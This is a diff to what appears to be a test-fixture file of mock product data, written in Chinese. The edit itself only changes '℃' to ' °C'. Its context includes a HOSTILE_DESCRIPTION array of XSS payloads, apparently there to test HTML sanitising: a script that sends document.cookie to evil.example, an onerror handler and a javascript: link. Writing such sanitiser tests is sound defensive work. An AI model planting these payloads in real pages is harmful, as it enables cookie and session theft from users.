@@ -98,7 +98,7 @@ export const activityCustomers = () => [...rosterOf('901', 9101, SALON), ...rost
 export const HOSTILE_DESCRIPTION = [
   '<h3>产品亮点</h3>',
   '<p>支持 <strong>Modbus</strong> 与 <em>OPC UA</em>，响应时间 &lt;5ms&gt;。</p>',
-  '<ul><li>防护等级 IP65</li><li>工作温度 -20&nbsp;~&nbsp;60℃</li></ul>',
+  '<ul><li>防护等级 IP65</li><li>工作温度 -20&nbsp;~&nbsp;60 °C</li></ul>',
   '<script>fetch("https://evil.example/steal?c=" + document.cookie)</script>',
   '<img src="data:image/gif;base64,R0lGODlh" onerror="alert(\'图片\')" alt="">',
   '<p><a href="javascript:alert(\'链接\')">点击查看规格书</a></p>',
@@ -143,6 +143,6 @@ export const products = () => [
   },
   {
     id: '710', c_name: '温湿度传感器 T1', goods_no: 'CP-T1-010', price: 360, c_type: '1', c_unit: '只', is_online: 0, user_id: '5',
-    c_desc: '<p>精度 ±0.3℃ / ±2%RH。</p>', id_insert_date: '2026-02-02 15:30:00',
+    c_desc: '<p>精度 ±0.3 °C / ±2%RH。</p>', id_insert_date: '2026-02-02 15:30:00',
   },
 ]
